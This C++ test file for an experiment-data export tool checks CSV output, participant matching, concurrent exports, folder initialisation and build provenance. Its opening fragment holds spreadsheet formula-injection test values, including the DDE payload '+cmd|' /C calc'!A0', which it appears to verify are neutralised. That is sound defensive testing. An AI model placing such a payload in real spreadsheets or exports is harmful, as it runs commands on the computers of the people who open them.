        EXPECT_EQ(runs[2][19], a + "-dash");  // Major
        EXPECT_EQ(runs[2][15], "5.1");        // FinalTotal
        const Table periods = ParseCsv(ReadFile(out + "/periods.csv"));
        ASSERT_EQ(periods.size(), 5u);
        EXPECT_EQ(periods[1][5], a + formula);
        EXPECT_EQ(periods[1][16], "-1");  // EnvOutflow: untouched
        const Table answers = ParseCsv(ReadFile(out + "/questionnaire.csv"));
        ASSERT_EQ(answers.size(), 2u);
        // The edit of the flow made each period line one byte longer, so the ledger's counts no
        // longer fit and the second run is known by its derived id instead of r2.
        EXPECT_EQ(answers[1][2], "derived:" + pc + ":2");  // the edited log is cut into runs by its lines
        EXPECT_EQ(answers[1][3], a + "@SUM(A1)");
        EXPECT_EQ(answers[1][6], a + "+cmd|' /C calc'!A0");
    }
}

// Bytes of a name that are not UTF-8 are 8-bit text (Latin-1): two names
// that differ in such a byte stay two names.
TEST(Export, NamesIn8BitTextStayDistinct) {
    TempDir root;
    const std::string pc = root.file("pc1"), out = root.file("out");
    // The two names differ in one byte, E9 against E8, and neither byte is valid UTF-8 here. If
    // both were turned into the same replacement character, the two participants would become one.
    WriteTwoRuns(pc, "Jos\xe9", "Jos\xe8");
    ASSERT_EQ(RunExport(pc + " --out " + out, root.file("err.txt")), 0);
    const std::string said = ReadFile(root.file("err.txt"));
    // The warning about a subject used by several runs would be the first sign that the names had
    // been merged.
    EXPECT_EQ(said.find("is used by"), std::string::npos) << said;
    const Table runs = ParseCsv(ReadFile(out + "/runs.csv"));
    ASSERT_EQ(runs.size(), 3u);
    // Latin-1 E9 is the character U+00E9, which is C3 A9 in UTF-8; E8 becomes C3 A8 in the same
    // way.
    EXPECT_EQ(runs[1][5], "Jos\xc3\xa9");
    EXPECT_EQ(runs[2][5], "Jos\xc3\xa8");
    const Table periods = ParseCsv(ReadFile(out + "/periods.csv"));
    ASSERT_EQ(periods.size(), 5u);
    // Rows 1 and 2 are the first run's periods and rows 3 and 4 the second's, so rows 1 and 3 are
    // enough to show that the runs stayed apart.
    EXPECT_EQ(periods[1][2], "r1");
    EXPECT_EQ(periods[3][2], "r2");
    EXPECT_EQ(periods[3][5], "Jos\xc3\xa8");
}

// Two participants called Sam on one day: each run gets its own Sam's
// demographics and answers. A demographics row goes to the run that starts
// next (the same second, or the next one when the write crossed a second);
// answers, which carry no time, go to the runs in order, passing over a run
// that ended without the questionnaire, or, where its end line says so,
// without answers. The session report counts the answers on the same runs.
TEST(Export, SameNamedParticipantsGetTheirOwnDemographicsAndAnswers) {
    // One way the first Sam's run can end, with the answers the database holds in that case and
    // the runs they must be joined to.
    struct Case {
        const char* name;
        RunEnding firstSamEnds;
        const char* answerSets;  // whose answers the database holds: "12" both Sams', "2" the second's
        std::vector<std::string> answerRunIds;
        std::vector<std::string> answersPerRun;  // participants.csv, runs r1 r2 r3
        // End lines that say whether answers were stored; the first Sam's
        // says none were given (a model's run under his name).
        bool firstSamGaveNone = false;
    };
    // The runs are Sam, Ann, Sam. With both sets of answers, the first three go to r1 and the next
    // three to r3, since Ann's run has another subject. With one set, r1 has to be ruled out
    // first: in the second case by its ending, in the third by its end line, because its ending,
    // completed, would allow answers.
    const Case cases[] = {
        {"both complete", RunEnding::Completed, "12", {"r1", "r1", "r1", "r3", "r3", "r3"}, {"3", "0", "3"}},
        {"the first leaves by the exit lock", RunEnding::ExitLock, "2", {"r3", "r3", "r3"}, {"0", "0", "3"}},
        {"the first completes without answers", RunEnding::Completed, "2", {"r3", "r3", "r3"}, {"0", "0", "3"}, true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        TempDir root;
        const std::string pc = root.file("pc1"), out = root.file("out");
        std::filesystem::create_directories(pc);
        const RunLedger ledger(pc + "/Runs.txt");
        std::string log = PeriodLogHeaderLine() + "\r\n";
        // r1: Sam at 10:00:00; r2: Ann at 10:20:00 (her Begin at 10:19:59); r3: Sam at 11:00:00.
        const auto run = [&](const std::string& id, const std::string& subject, int startSeconds, RunEnding ends) {
            // The start line must be made before the period is added, so that its byte count is
            // where the run begins.
            RunLedgerLine start = Start(id, subject, log.size());
            // DataLine stamps its lines with the 15th, but the ledger and the demographics say the
            // 16th. The rows below can therefore only match by the start time in the ledger, not
            // by the times of the period lines.
            start.date = {2026, 12, 16};
            start.time = {startSeconds};
            ASSERT_EQ(ledger.Append(start), "");
            log += DataLine(subject, "", 1, "5.05");
            RunLedgerLine end = End(start, log.size(), 1, "5.05");
            end.time = {startSeconds + 60};
            end.ending = ends;
            // End sets neither field, and in the first two cases the end lines say nothing about
            // answers. Here periodsPlayed is filled, and beside it an empty answersStored means
            // that r1 gave none, while r2 and r3 say yes.
            if (c.firstSamGaveNone) {
                end.periodsPlayed = 1;
                end.answersStored = id == "r1" ? "" : "yes";
            }
            ASSERT_EQ(ledger.Append(end), "");
        };
        // The calls must stay in the order of the day: each one appends to `log` and takes its
        // byte counts from it.
        run("r1", "Sam", 36000, c.firstSamEnds);
        run("r2", "Ann", 37200, RunEnding::Completed);
        run("r3", "Sam", 39600, RunEnding::Completed);
        WriteFile(pc + "/Data.txt", log);
        CreateResultsDb(pc + "/Lorvane.mdb");
        // Sam's two rows fall in the same second as r1 and r3, and Ann's is one second before r2.
        // Zed's row at 10:40:00 is followed by r3 at 11:00:00, which is Sam's, so it belongs to no
        // run and must not put Zed's details on Sam's line.
        std::string sql =
            "INSERT INTO datSubject VALUES ('Sam','','continuous','Art','Male',20,'2026-12-16','10:00:00');"
            "INSERT INTO datSubject VALUES ('Ann','','continuous','Music','Female',40,'2026-12-16','10:19:59');"
            "INSERT INTO datSubject VALUES ('Zed','','continuous','Drama','Male',50,'2026-12-16','10:40:00');"
            "INSERT INTO datSubject VALUES ('Sam','','continuous','Physics','Female',30,'2026-12-16','11:00:00');";
        // Walks through the characters of answerSets. "12" writes questions 1 to 3 for the first
        // Sam and then again for the second. The question number falling from 3 back to 1 is what
        // separates two questionnaires, and the text, such as Sam 2 answer 1, says whose they are.
        for (const char* who = c.answerSets; *who; ++who)
            for (int q = 1; q <= 3; ++q)
                sql += "INSERT INTO datQuestionnaire VALUES ('Sam',''," + std::to_string(q) + ",'Sam " +
                       std::string(1, *who) + " answer " + std::to_string(q) + "');";
        Exec(pc + "/Lorvane.mdb", sql);

        ASSERT_EQ(RunExport(pc + " --out " + out + " --report", root.file("err.txt")), 0);
        const std::string err = ReadFile(root.file("err.txt"));
        EXPECT_NE(err.find("warning: subject \"Sam\" is used by 2 runs"), std::string::npos) << err;
        // Zed's login was overtaken: the run after his row is Sam's.
        EXPECT_NE(err.find("datSubject row 3 (subject \"Zed\", 2026-12-16 10:40:00): no run of this subject starts "
                           "next in the folder"),
                  std::string::npos)
            << err;

        const Table runs = ParseCsv(ReadFile(out + "/runs.csv"));
        ASSERT_EQ(runs.size(), 4u);
        const std::vector<std::string> demographics[] = {{"r1", "Sam", "20", "Male", "Art"},
                                                         {"r2", "Ann", "40", "Female", "Music"},
                                                         {"r3", "Sam", "30", "Female", "Physics"}};
        // Columns 17, 18 and 19 are age, gender and major. The two Sams differ in all three, so a
        // row joined to the wrong run would show.
        for (std::size_t i = 0; i < 3; ++i)
            EXPECT_EQ((std::vector<std::string>{runs[i + 1][0], runs[i + 1][5], runs[i + 1][17], runs[i + 1][18],
                                                runs[i + 1][19]}),
                      demographics[i]);

        const Table answers = ParseCsv(ReadFile(out + "/questionnaire.csv"));
        ASSERT_EQ(answers[0], (std::vector<std::string>{"Folder", "Host", "RunId", "Subject", "Version",
                                                        "QuestionNumber", "QuestionAnswer"}));
        ASSERT_EQ(answers.size(), c.answerRunIds.size() + 1);
        for (std::size_t i = 0; i < c.answerRunIds.size(); ++i) {
            // The run id alone could be right by chance of order; the first five characters of the
            // text prove that the answer was given by the participant of that run.
            EXPECT_EQ(answers[i + 1][2], c.answerRunIds[i]) << answers[i + 1][6];
            // The first Sam's answers are on his own run, the second's on his.
            EXPECT_EQ(answers[i + 1][6].substr(0, 5), c.answerRunIds[i] == "r1" ? "Sam 1" : "Sam 2");
        }

        const Table people = ParseCsv(ReadFile(out + "/participants.csv"));
        ASSERT_EQ(people.size(), 4u);
        const auto column = std::find(people[0].begin(), people[0].end(), "QuestionnaireAnswers") - people[0].begin();
        // participants.csv lists the runs in the same order as runs.csv, and Ann's run in the
        // middle has a count of 0 and not an empty cell.
        for (std::size_t i = 0; i < 3; ++i) EXPECT_EQ(people[i + 1][column], c.answersPerRun[i]) << "run " << i + 1;
    }
}

// One model run after another on a real wendrick4 while the folder is
// exported again and again: every export is one consistent moment.
TEST(Export, AFolderInUseIsExportedAsOneConsistentMoment) {
    TempDir root;
    const std::string pc = root.file("pc1");
    std::filesystem::create_directories(pc);
    constexpr int kPeriods = 12;
    // MaxTrial equals the number of decisions the client sends, so each run ends as completed
    // after its last one.
    WriteFile(pc + "/Setup.txt", SetupText("MaxTrial = " + std::to_string(kPeriods) + "\r\n"));
    ProgramUnderTest program("wendrick4", pc);
    Client client = program.Connect();
    // The main thread sets `stop` and the player reads it, while `runsPlayed` goes the other way;
    // both are shared while the two threads run and are therefore atomic.
    std::atomic<bool> stop{false};
    std::atomic<int> runsPlayed{0};
    // A plain string is enough here: only the player touches it while it runs, and the main thread
    // reads it after join.
    std::string clientFault;
    std::thread player([&] {
        // Plays runs one after another until told to stop or until a reply is wrong. A fault is
        // noted as text and checked at the end by the main thread, so the player just leaves its
        // loops.
        for (int run = 1; !stop && clientFault.empty(); ++run) {
            // rfind with position 0 asks whether the reply begins with this text, without
            // searching the rest of it.
            if (client.Exchange("ENTRY-ID m" + std::to_string(run) + " VERSION BATCH\n").rfind("STATE TIME 0", 0) != 0)
                clientFault = "login " + std::to_string(run);
            for (int t = 1; t <= kPeriods && clientFault.empty(); ++t) {
                if (client.Exchange("DECISION UI 1 UO 0.5 EI 0.25 EO 0\n").rfind("STATE TIME", 0) != 0)
                    clientFault = "decision " + std::to_string(t) + " of run " + std::to_string(run);
                // Now and then a pause in the middle of a run, so that exports find one in progress.
                if (t == kPeriods / 2 && run % 3 == 0) std::this_thread::sleep_for(std::chrono::milliseconds(30));
            }
            // The reset must be answered before the next login is sent, and its reply is compared
            // as a whole, in the spelling the program uses.
            if (client.Exchange("SIMULATION RESET\n") != "SIMULATION_RESETED") clientFault = "reset";
            ++runsPlayed;
        }
    });
    int inProgressSeen = 0;
    for (int i = 0; i < 12; ++i) {
        SCOPED_TRACE("export " + std::to_string(i));
        const std::string out = root.file("out" + std::to_string(i));
        ASSERT_EQ(RunExport(pc + " --out " + out, root.file("err.txt")), 0);
        const std::string said = ReadFile(root.file("err.txt"));
        // None of these may appear, because each would mean that the two files were read at
        // different moments: a period without its run, counts that miss the line starts, or a run
        // still being played that is taken for one cut off.
        for (const char* never : {"holds", "no recorded run", "no end record", "do not fall", "error"})
            EXPECT_EQ(said.find(never), std::string::npos) << said;
        const Table runs = ParseCsv(ReadFile(out + "/runs.csv"));
        const Table periods = ParseCsv(ReadFile(out + "/periods.csv"));
        // Collects the trial numbers under each run id in file order, so that gaps, repeats and a
        // wrong order all show when they are compared with 1, 2, 3 and so on.
        std::map<std::string, std::vector<std::string>> trials;
        for (std::size_t r = 1; r < periods.size(); ++r) {
            EXPECT_NE(periods[r][2], "") << "period row " << r << " of no run";
            trials[periods[r][2]].push_back(periods[r][7]);
        }
        for (std::size_t r = 1; r < runs.size(); ++r) {
            const std::vector<std::string>& row = runs[r];
            // A run that has started but has no period yet is absent from the map; the lookup then
            // adds an empty list, and its PeriodsPlayed must be 0.
            const std::vector<std::string>& t = trials[row[0]];
            for (std::size_t k = 0; k < t.size(); ++k) EXPECT_EQ(t[k], std::to_string(k + 1)) << row[0];
            EXPECT_EQ(row[12], std::to_string(t.size()));
            if (row[14] == "in-progress") {
                ++inProgressSeen;
                // The program plays one run at a time, so an earlier run that still counts as in
                // progress would mean its end line was missed.
                EXPECT_EQ(r, runs.size() - 1) << "only the last run can be in progress";
                EXPECT_EQ(row[13], "no");
            } else {
                EXPECT_EQ(row[14], "completed") << row[0];
                EXPECT_EQ(row[12], std::to_string(kPeriods)) << "a completed run with all its periods";
            }
        }
        std::this_thread::sleep_for(std::chrono::milliseconds(20));
    }
    // The player looks at `stop` only between runs, so join waits until the current run and its
    // reset are done. The fault text may be read only after that.
    stop = true;
    player.join();
    EXPECT_EQ(clientFault, "");
    // At least three runs means that the pause, which comes in every third run, was reached. How
    // many exports met a run in progress depends on timing and is only printed.
    EXPECT_GT(runsPlayed.load(), 2);
    std::printf("[   INFO   ] %d runs played, %d exports found a run in progress\n", runsPlayed.load(), inProgressSeen);
}

// wendrick-export --init: a fresh folder that wendrick3 starts with and the
// programs' own row writer stores into; a second init keeps every file as
// it is and says so; what cannot be made or used is named.
TEST(Init, MakesAFolderTheProgramsStartWithAndNeverOverwrites) {
    TempDir root;
    // None of the three levels exists yet. The expected output names the innermost folder only,
    // not the parents created on the way.
    const std::string folder = root.file("lab/pc1/data");
    const std::string init = std::string(WENDRICK_BIN_DIR) + "/wendrick-export --init ";
    {
        const auto [said, status] = Output(init + folder);
        EXPECT_EQ(status, 0);
        EXPECT_EQ(said, "made  " + folder + "\nmade  " + folder + "/Setup.txt\nmade  " + folder + "/Lorvane.mdb\n");
    }
    // The new Setup.txt must equal the project's own default byte for byte, so a change to one of
    // the two has to reach the other.
    EXPECT_EQ(ReadFile(folder + "/Setup.txt"), ReadFile(std::string(WENDRICK_SOURCE_DIR) + "/data/Setup.txt"));
    EXPECT_EQ(CheckResultsDatabase(folder + "/Lorvane.mdb"), "");
    // The empty braces are the end iterator of the directory. A count of 2 leaves no room for a
    // temporary file or a database journal.
    EXPECT_EQ(std::distance(std::filesystem::directory_iterator(folder), {}), 2);  // nothing left behind

    // wendrick3 checks the database before its login screen, and reads Setup.txt at a login.
    {
        ProgramUnderTest program("wendrick3", folder);
        Client client = program.Connect();
        EXPECT_EQ(client.Exchange("ENTRY-ID m01 VERSION BATCH\n").rfind("STATE TIME 0", 0), 0u);
        client.Send("QUIT\n");
        EXPECT_EQ(program.WaitForExit(), 0) << program.Stderr();
    }
    // The rows a participant's answers make are stored.
    {
        // The real row writer is used because a database can pass the check and still lack a
        // column that a row needs. No message to the prompter means that nobody had to be asked
        // about a failure. The block closes the database before its bytes are read below.
        ScriptedPrompter prompter;
        ResultsDatabase db(folder + "/Lorvane.mdb", prompter, {});
        EXPECT_TRUE(WriteDemographicsRow(db, {"Sam", "", "continuous", "Art", "Male", 20, "2026-12-16", "10:00:00"}));
        EXPECT_TRUE(WriteQuestionnaireRow(db, {"Sam", "", 1, "7, fine"}));
        EXPECT_TRUE(prompter.messages.empty());
    }
    // The edit makes the file differ from the default, so a second init that wrote the default
    // again would be noticed. The database is told apart in the same way, by the two rows stored
    // above.
    const std::string setupBefore = ReadFile(folder + "/Setup.txt") + "' edited\r\n";
    WriteFile(folder + "/Setup.txt", setupBefore);
    const std::string databaseBefore = ReadFile(folder + "/Lorvane.mdb");
    {
        const auto [said, status] = Output(init + folder);
        EXPECT_EQ(status, 0);
        EXPECT_EQ(said, "kept  " + folder + "/Setup.txt (already there; left as it is)\nkept  " + folder +
                            "/Lorvane.mdb (already there; left as it is)\n");
    }
    EXPECT_EQ(ReadFile(folder + "/Setup.txt"), setupBefore);
    EXPECT_EQ(ReadFile(folder + "/Lorvane.mdb"), databaseBefore);
    EXPECT_EQ(ReadRows(folder + "/Lorvane.mdb", "datSubject").size(), 1u);

    // Something init cannot use. `name` is also the name of the path made for the case, and the
    // message must begin with that path.
    struct Case {
        const char* name;
        std::function<std::string(const std::string& dir)> make;  // the folder to give
        const char* says;
    };
    const Case cases[] = {
        {"a database that is not one",
         [](const std::string& dir) {
             std::filesystem::create_directories(dir);
             WriteFile(dir + "/Lorvane.mdb", "someone's own file");
             return dir;
         },
         "/Lorvane.mdb is not a database. It is kept as it is"},
        {"a file where the folder should be",
         [](const std::string& dir) {
             WriteFile(dir, "a file");
             return dir;
         },
         ": is not a folder"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const std::string dir = c.make(root.file(c.name));
        const std::string err = root.file("init-err.txt");
        // The names contain spaces, hence the quotes around the folder. Standard output is thrown
        // away because it may list files that were made even though the status is 1.
        EXPECT_EQ(RunExport("--init '" + dir + "' >/dev/null", err), 1);
        const std::string said = ReadFile(err);
        EXPECT_EQ(said.rfind("error: ", 0), 0u) << said;
        EXPECT_NE(said.find(dir + c.says), std::string::npos) << said;
    }
    EXPECT_EQ(ReadFile(root.file("a database that is not one/Lorvane.mdb")), "someone's own file");
    // A database that cannot be used does not stop the rest: Setup.txt is still made beside it,
    // and the foreign file keeps its contents.
    EXPECT_TRUE(std::filesystem::exists(root.file("a database that is not one/Setup.txt")));
}

TEST(Provenance, EveryProgramNamesItsBuildAndEveryRunRecordsIt) {
    const std::string build = BuildDescription();
    // The description begins with the project's version; anything that follows is compared only as
    // a whole, below.
    EXPECT_EQ(build.rfind(std::string(ProjectVersion()), 0), 0u);
    for (const char* name : {"wendrick3", "wendrick4", "plotrun", "wendrick-export", "wendrick-monitor"}) {
        const auto [out, status] = Output(std::string(WENDRICK_BIN_DIR) + "/" + name + " --version");
        EXPECT_EQ(status, 0) << name;
        EXPECT_EQ(out, std::string(name) + " " + build + "\n");
    }

    TempDir root;
    const std::string pc = root.file("pc1");
    std::filesystem::create_directories(pc);
    WriteFile(pc + "/Setup.txt", SetupText("MaxTrial = 2\r\n"));
    {
        ProgramUnderTest program("wendrick4", pc);
        Client client = program.Connect();
        ASSERT_EQ(client.Exchange("ENTRY-ID m01 VERSION BATCH\n").rfind("STATE TIME 0", 0), 0u);
        for (int t = 1; t <= 2; ++t)
            ASSERT_EQ(client.Exchange("DECISION UI 1 UO 0 EI 0 EO 0\n").rfind("STATE TIME", 0), 0u);
        // The block has to end with the program gone, so that the ledger is complete before it is
        // read.
        client.Send("QUIT\n");
        EXPECT_EQ(program.WaitForExit(), 0);
    }
    // Opened in binary so that the CR LF line ends reach the reader as they are in the file on
    // every platform.
    std::ifstream in(pc + "/Runs.txt", std::ios::binary);
    const LedgerContents ledger = ReadRunLedger(in, "Runs.txt");
    // One start line and one end line. The build is checked on the first, the start line, which is
    // where runs.csv takes it from.
    ASSERT_EQ(ledger.entries.size(), 2u);
    EXPECT_EQ(ledger.entries[0].line.build, build);
    EXPECT_EQ(ReadFile(pc + "/Runs.txt").rfind(RunLedgerHeaderLine() + "\r\n", 0), 0u);
    // Build comes directly after Ending: the lines of the first ledgers stop at Ending, so later
    // columns may only be added behind it.
    EXPECT_NE(RunLedgerHeaderLine().find("\tEnding\tBuild"), std::string::npos);

    ASSERT_EQ(RunExport(pc + " --out " + root.file("out"), root.file("err.txt")), 0);
    const Table runs = ParseCsv(ReadFile(root.file("out/runs.csv")));
    ASSERT_EQ(runs.size(), 2u);
    // The column is looked up by name so that this test does not depend on its position; the next
    // check makes sure it was found before it is used as an index.
    const auto buildColumn = std::find(runs[0].begin(), runs[0].end(), "Build") - runs[0].begin();
    ASSERT_LT(buildColumn, static_cast<long>(runs[0].size()));
    EXPECT_EQ(runs[1][static_cast<std::size_t>(buildColumn)], build);
}

}  // namespace

namespace {

// The cells of `table`'s rows in the column named `column` (header row left out).
std::vector<std::string> Column(const Table& table, const std::string& column) {
    std::vector<std::string> cells;
    if (table.empty()) return cells;
    const auto at = std::find(table[0].begin(), table[0].end(), column);
    // A missing column gives one cell that names it, so the comparison fails with a readable
    // message instead of matching an empty list.
    if (at == table[0].end()) return {"<no column " + column + ">"};
    const std::size_t i = static_cast<std::size_t>(at - table[0].begin());
    // A row that is too short gets a marker too, which keeps the cells in step with the rows and
    // cannot be mistaken for an empty cell.
    for (std::size_t r = 1; r < table.size(); ++r) cells.push_back(i < table[r].size() ? table[r][i] : "<short row>");
    return cells;
}

// A folder of one PC: runs with and without a condition, one written by a
// ledger of the first builds (no Condition column on its lines).
TEST(Export, EachRunAndPeriodCarriesItsCondition) {
    TempDir dir;
    const std::string pc = dir.file("pc1");
    std::filesystem::create_directories(pc);
    // The ledger is put together as text here, because Append writes only complete lines and r3
    // needs shorter ones. The header is the present one for all three runs, so the file mixes both
    // forms.
    std::string log = PeriodLogHeaderLine() + "\r\n", ledger = RunLedgerHeaderLine() + "\r\n";
    const auto run = [&](const std::string& id, const std::string& subject, const std::string& condition,
                         bool firstLedgers) {
        RunLedgerLine start = Start(id, subject, log.size());
        start.condition = condition;
        std::string startText = RunLedgerText(start);
        // The periods are added after the start line took its byte count and before the end line
        // takes its own. The end line is a copy of the start line and so carries the same
        // condition.
        log += DataLine(subject, "", 1, "5.05") + DataLine(subject, "", 2, "5.1");
        std::string endText = RunLedgerText(End(start, log.size(), 2, "5.1"));
        // Each pass cuts the line at its last tab, so five passes remove the five cells behind
        // Ending, empty ones included. The reader must then take the condition as absent and not
        // reject the line.
        if (firstLedgers)  // the lines end at Ending
            for (std::string* t : {&startText, &endText})
                for (int i = 0; i < 5; ++i) t->resize(t->rfind('\t'));
        ledger += startText + "\r\n" + endText + "\r\n";
    };
    run("r1", "P01", "slow", false);
    run("r2", "P02", "", false);
    run("r3", "P03", "", true);
    WriteFile(pc + "/Data.txt", log);
    WriteFile(pc + "/Runs.txt", ledger);
    const std::string out = dir.file("out");
    ASSERT_EQ(RunExport(pc + " --out " + out, dir.file("err.txt")), 0) << ReadFile(dir.file("err.txt"));
    const Table runs = ParseCsv(ReadFile(out + "/runs.csv"));
    EXPECT_EQ(Column(runs, "Subject"), (std::vector<std::string>{"P01", "P02", "P03"}));
    EXPECT_EQ(Column(runs, "Condition"), (std::vector<std::string>{"slow", "", ""}));
    const Table periods = ParseCsv(ReadFile(out + "/periods.csv"));
    // Each run has two periods, and both take the condition of their run. A run without one gives
    // an empty cell, whether its line has the column or not.
    EXPECT_EQ(Column(periods, "Condition"), (std::vector<std::string>{"slow", "slow", "", "", "", ""}));
}

// Every run that lost periods (played, not in Data.txt) or whose answers
// are not in the database is flagged in runs.csv and warned about; a ledger
// of the first builds, which does not say what was played, still reads.
TEST(Export, RunsWithLossesAreFlaggedAndWarnedAbout) {
    // One run as the program recorded it, with the number of lines that really are in Data.txt,
    // and what the export has to make of the difference.
    struct Run {
        const char* id;
        long played;           // -1: a line of the first ledgers, which does not say
        long loggedByProgram;  // the end line's Periods
        long lines;            // period lines in Data.txt
        const char* answers;
        std::vector<std::string> row;  // PeriodsPlayed, PeriodsLogged, LostPeriods, AnswersStored
        const char* warning;           // a part of it, or empty: none about this run
    };
    // PeriodsLogged counts the lines that are there, and LostPeriods is played minus logged: 5
    // played and 3 lines make 2 lost. The first ledgers do not say what was played, so their
    // Periods stands in for it: 2 recorded and 1 line make 1 lost. Answers that were not stored
    // get a warning even when no period is missing.
    const Run runs[] = {
        {"whole", 2, 2, 2, "yes", {"2", "2", "0", "yes"}, ""},
        {"full-disk", 5, 3, 3, "", {"5", "3", "2", ""}, "2 of its 5 periods played could not be written to Data.txt"},
        {"unstored", 2, 2, 2, "no", {"2", "2", "0", "no"}, "UnstoredAnswers.txt (AnswersStored no in runs.csv)"},
        {"first-ledgers", -1, 2, 1, "", {"2", "1", "1", ""}, "logged 2 periods"},
    };
    TempDir dir;
    const std::string pc = dir.file("pc1");
    std::filesystem::create_directories(pc);
    std::string log = PeriodLogHeaderLine() + "\r\n", ledger = RunLedgerHeaderLine() + "\r\n";
    for (const Run& r : runs) {
        const RunLedgerLine start = Start(r.id, std::string("S-") + r.id, log.size());
        for (long t = 1; t <= r.lines; ++t) log += DataLine(std::string("S-") + r.id, "", static_cast<int>(t), "5");
        // The end line may claim more periods than were added to `log`, while its byte count is
        // the true size. The loss thus shows in the numbers and the run's lines still fit its
        // counts.
        RunLedgerLine end = End(start, log.size(), r.loggedByProgram, "5");
        if (r.played >= 0) end.periodsPlayed = r.played;
        end.answersStored = r.answers;
        std::string startText = RunLedgerText(start), endText = RunLedgerText(end);
        // These lines also end at Ending, as in the test above, which removes both what was played
        // and whether the answers were stored.
        if (r.played < 0)
            for (std::string* t : {&startText, &endText})
                for (int i = 0; i < 5; ++i) t->resize(t->rfind('\t'));
        ledger += startText + "\r\n" + endText + "\r\n";
    }
    WriteFile(pc + "/Data.txt", log);
    WriteFile(pc + "/Runs.txt", ledger);
    const std::string out = dir.file("out");
    ASSERT_EQ(RunExport(pc + " --out " + out, dir.file("err.txt")), 0) << ReadFile(dir.file("err.txt"));
    const std::string warnings = ReadFile(dir.file("err.txt"));
    const Table csv = ParseCsv(ReadFile(out + "/runs.csv"));
    for (std::size_t i = 0; i < std::size(runs); ++i) {
        const Run& r = runs[i];
        SCOPED_TRACE(r.id);
        std::vector<std::string> got;
        // Read by column name, with at(), so that a missing column or row stops the test instead
        // of reading past the end.
        for (const char* c : {"PeriodsPlayed", "PeriodsLogged", "LostPeriods", "AnswersStored"})
            got.push_back(Column(csv, c).at(i));
        EXPECT_EQ(got, r.row);
        // The trailing space ends the id, so that one run's id cannot match the beginning of a
        // longer one.
        const std::string about = std::string("run ") + r.id + " ";
        if (*r.warning) {
            EXPECT_NE(warnings.find(r.warning), std::string::npos) << warnings;
            EXPECT_NE(warnings.find(about), std::string::npos) << warnings;
        } else {
            // A run without losses must not be mentioned at all; a warning about every run would
            // hide those that matter.
            EXPECT_EQ(warnings.find(about), std::string::npos) << warnings;
        }
    }
}

}  // namespace
